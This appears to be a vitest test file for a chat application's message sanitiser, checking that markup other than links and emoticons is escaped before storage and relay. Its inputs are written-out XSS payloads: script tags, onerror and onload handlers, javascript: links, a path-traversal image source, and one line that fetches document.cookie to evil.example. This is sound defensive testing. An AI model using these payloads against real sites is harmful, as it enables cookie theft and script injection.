/*
 * Checks that chat messages are reduced to text plus two kinds of markup, links and emoticons. The
 * first suite calls the functions directly: raw input becomes the stored form, and that stored
 * form is what rendering and previewing then take. The second suite sends markup through a running
 * chat server in both directions and compares what was relayed with what the database holds. That
 * suite needs an agent online before the customer asks for a session.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { cleanMessageHtml, messagePreview, renderMessageHtml } from '../src/chat/message-content';
import { startChat, type ChatFixture } from './chat-harness';

/**
 * The address goes in three times, as title, target and visible text. It is inserted as given, so
 * an expected value must be passed already escaped, with &amp;amp; written for a plain ampersand.
 */
const LINK = (u: string) => `<a target="_blank" title="${u}" class="link" href="${u}">${u}</a>`;
/**
 * The stored emoticon has a path without a host and a closing slash, so inputs that differ in host
 * or slash all end up as this one string.
 */
const EMOJI = (name: string) => `<img class="emoji" src="/assets/addons/kefu/img/emoji/${name}.png"/>`;

describe('message content', () => {
  // Each row holds a label, the raw message and the exact stored result. The label fills %s in the
  // test name, so it is what a failure shows.
  it.each([
    // what the app makes is kept, in one fixed form
    ['plain text', '周六上午可以吗', '周六上午可以吗'],
    [
      'a link as the app writes it',
      `看这里 ${LINK('https://tavaro.cn?id=3&x=1#top')}`,
      `看这里 ${LINK('https://tavaro.cn?id=3&amp;x=1#top')}`,
    ],
    [
      'an emoticon from the app’s configured host',
      '好 <img class="emoji" src="http://127.0.0.1:8081/assets/addons/kefu/img/emoji/smile.png"/>',
      `好 ${EMOJI('smile')}`,
    ],
    [
      'an emoticon without a closing slash',
      '<img class="emoji" src="https://kefu.tavaro.cn/assets/addons/kefu/img/emoji/thumbs-up.png">',
      EMOJI('thumbs-up'),
    ],
    ['spaces only', '   ', '   '],
    // everything else is text
    ['a script element', '<script>alert(1)</script>', '&lt;script&gt;alert(1)&lt;/script&gt;'],
    ['upper-case script', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>', '&lt;SCRIPT SRC=//evil.example/x.js&gt;&lt;/SCRIPT&gt;'],
    ['an event handler on an image', '<img src=x onerror=alert(1)>', '&lt;img src=x onerror=alert(1)&gt;'],
    [
      'an event handler on an emoticon',
      '<img class="emoji" src="/assets/addons/kefu/img/emoji/smile.png" onerror="alert(1)"/>',
      '&lt;img class=&quot;emoji&quot; src=&quot;/assets/addons/kefu/img/emoji/smile.png&quot; onerror=&quot;alert(1)&quot;/&gt;',
    ],
    [
      'a javascript: link',
      '<a target="_blank" title="javascript:alert(1)" class="link" href="javascript:alert(1)">javascript:alert(1)</a>',
      '&lt;a target=&quot;_blank&quot; title=&quot;javascript:alert(1)&quot; class=&quot;link&quot; href=&quot;javascript:alert(1)&quot;&gt;javascript:alert(1)&lt;/a&gt;',
    ],
    [
      'a data: link',
      '<a href="data:text/html,<b>x</b>">x</a>',
      '&lt;a href=&quot;data:text/html,&lt;b&gt;x&lt;/b&gt;&quot;&gt;x&lt;/a&gt;',
    ],
    [
      'a link with an onclick',
      '<a href="https://tavaro.cn" onclick="steal()">https://tavaro.cn</a>',
      '&lt;a href=&quot;https://tavaro.cn&quot; onclick=&quot;steal()&quot;&gt;https://tavaro.cn&lt;/a&gt;',
    ],
    [
      'a link whose text hides its target',
      '<a href="https://evil.example">https://tavaro.cn</a>',
      '&lt;a href=&quot;https://evil.example&quot;&gt;https://tavaro.cn&lt;/a&gt;',
    ],
    [
      'a quote breaking out of href',
      '<a href="https://tavaro.cn" style="x">https://tavaro.cn</a>',
      '&lt;a href=&quot;https://tavaro.cn&quot; style=&quot;x&quot;&gt;https://tavaro.cn&lt;/a&gt;',
    ],
    [
      'a picture from elsewhere',
      '<img class="emoji" src="https://evil.example/track.png"/>',
      '&lt;img class=&quot;emoji&quot; src=&quot;https://evil.example/track.png&quot;/&gt;',
    ],
    [
      'a file of our folder that is no emoticon',
      '<img class="emoji" src="/assets/addons/kefu/img/emoji/../../../uploads/x.png"/>',
      '&lt;img class=&quot;emoji&quot; src=&quot;/assets/addons/kefu/img/emoji/../../../uploads/x.png&quot;/&gt;',
    ],
    [
      'an unknown emoticon name',
      '<img class="emoji" src="/assets/addons/kefu/img/emoji/devil.png"/>',
      '&lt;img class=&quot;emoji&quot; src=&quot;/assets/addons/kefu/img/emoji/devil.png&quot;/&gt;',
    ],
    [
      'a javascript: picture address',
      '<img class="emoji" src="javascript:alert(1)"/>',
      '&lt;img class=&quot;emoji&quot; src=&quot;javascript:alert(1)&quot;/&gt;',
    ],
    [
      'an unfinished tag',
      '<img class="emoji" src="/assets/addons/kefu/img/emoji/smile.png"',
      '&lt;img class=&quot;emoji&quot; src=&quot;/assets/addons/kefu/img/emoji/smile.png&quot;',
    ],
    ['entities stay as typed', '&lt;b&gt; &amp; &#x3C;', '&amp;lt;b&amp;gt; &amp;amp; &amp;#x3C;'],
    [
      'an iframe and svg',
      '<iframe src="https://evil.example"></iframe><svg onload=alert(1)>',
      '&lt;iframe src=&quot;https://evil.example&quot;&gt;&lt;/iframe&gt;&lt;svg onload=alert(1)&gt;',
    ],
    ['control characters', 'a\u0000b\u0007c\nd', 'abc\nd'],
  ])('%s', (_why, raw, stored) => {
    // The comparison is exact, so it also pins down the escaping. Input that is already escaped is
    // escaped once more, and control characters vanish while the newline stays: a, NUL, b, BEL, c,
    // newline, d becomes abc, newline, d.
    expect(cleanMessageHtml(raw)).toBe(stored);
  });

  it('never lets a tag through that is not one of the two kept forms', () => {
    // Broken and nested tags, where the exact output matters less than the shape of whatever tags
    // remain.
    const samples = [
      '<a href="https://x.cn">https://x.cn</a><script>',
      '<<script>>',
      '<img <img class="emoji" src="/x">>',
      '"><svg/onload=alert(1)>',
      '<a target="_blank" title="https://a.cn" class="link" href="https://a.cn">https://a.cn</a"><b>',
    ];
    for (const raw of samples) {
      // match gives null when no tag is left, which is a good result here, so it counts as an
      // empty list.
      const tags = cleanMessageHtml(raw).match(/<[^>]*>/g) ?? [];
      // The pattern is anchored at both ends, so an extra attribute or another attribute order
      // fails. Attribute values may hold no quote or angle bracket, and raw is passed along to
      // name the sample that failed.
      for (const tag of tags)
        expect(tag, raw).toMatch(
          /^(<a target="_blank" title="[^"<>]*" class="link" href="https?:\/\/[^"<>]*">|<\/a>|<img class="emoji" src="\/assets\/addons\/kefu\/img\/emoji\/[a-z0-9-]+\.png"\/>)$/,
        );
    }
  });

  it('gives emoticons the chat server’s address and previews messages as text', () => {
    const stored = cleanMessageHtml(
      `好的 <img class="emoji" src="/assets/addons/kefu/img/emoji/ok.png"/> ${LINK('https://tavaro.cn')} a&b`,
    );
    // Rendering puts the host before the emoticon path and leaves the link and the escaped
    // ampersand as stored.
    expect(renderMessageHtml(stored, 'https://kefu.tavaro.cn')).toBe(
      `好的 <img class="emoji" src="https://kefu.tavaro.cn/assets/addons/kefu/img/emoji/ok.png"/> ${LINK('https://tavaro.cn')} a&amp;b`,
    );
    // The preview undoes the markup: the emoticon becomes its label, the link its text, and the
    // entity a plain ampersand again. The second argument is the message type, and type 1 gives a
    // set label in place of the path.
    expect(messagePreview(stored, 0)).toBe('好的 [OK] https://tavaro.cn a&b');
    expect(messagePreview('/uploads/x.png', 1)).toBe('[图片]');
  });
});

describe('message content between the two sides', () => {
  let f: ChatFixture;
  beforeAll(async () => {
    f = await startChat();
  });
  afterAll(() => f.stop());

  it('stores and relays a customer’s markup as text, and an agent’s too', async () => {
    // The agent connects first, because a customer who finds nobody online gets no session and the
    // next lines read its id.
    const agent = await f.agent(f.agents[0]);
    const c = await f.servedCustomer('13600000077');
    const sessionId = c.session.data.session.id;
    const payloads = [
      ['<img src=x onerror=alert(document.cookie)>', '&lt;img src=x onerror=alert(document.cookie)&gt;'],
      ['<a href="javascript:alert(1)">点我</a>', '&lt;a href=&quot;javascript:alert(1)&quot;&gt;点我&lt;/a&gt;'],
      [
        '<script>fetch("//evil.example?c="+document.cookie)</script>',
        '&lt;script&gt;fetch(&quot;//evil.example?c=&quot;+document.cookie)&lt;/script&gt;',
      ],
    ];
    for (const [i, [message, stored]] of payloads.entries()) {
      c.socket.send('sendMessage', { message, message_type: 0, session_id: sessionId, modulename: 'index', message_id: i + 1 });
      // The acknowledgement repeats the client's message_id and adds the database id, which then
      // finds the relayed record and the row.
      const ack = await c.socket.next('send_message', (m) => m.data.message_id === i + 1);
      expect(ack.code).toBe(1);
      const { record } = await agent.next('message', (m) => m.record.id === ack.data.id);
      expect(record.message).not.toMatch(/<[a-z]/i);
      expect(record.message).toBe(stored);
      const row = await f.server.services.db
        .selectFrom('chat_record')
        .select('message')
        .where('id', '=', ack.data.id)
        .executeTakeFirstOrThrow();
      // Equal values show that cleaning happens before the write, not just on delivery.
      expect(row.message).toBe(record.message);
    }
    // The agent's direction goes through the same cleaning, and the bracketed label stays plain
    // text.
    agent.send('send', { session_id: sessionId, message: '<img src=x onerror=alert(1)> [微笑]', message_type: 0, message_id: 'a' });
    expect((await c.socket.next('new_message')).data.message).toBe('&lt;img src=x onerror=alert(1)&gt; [微笑]');
    c.socket.close();
    agent.close();
  });
});
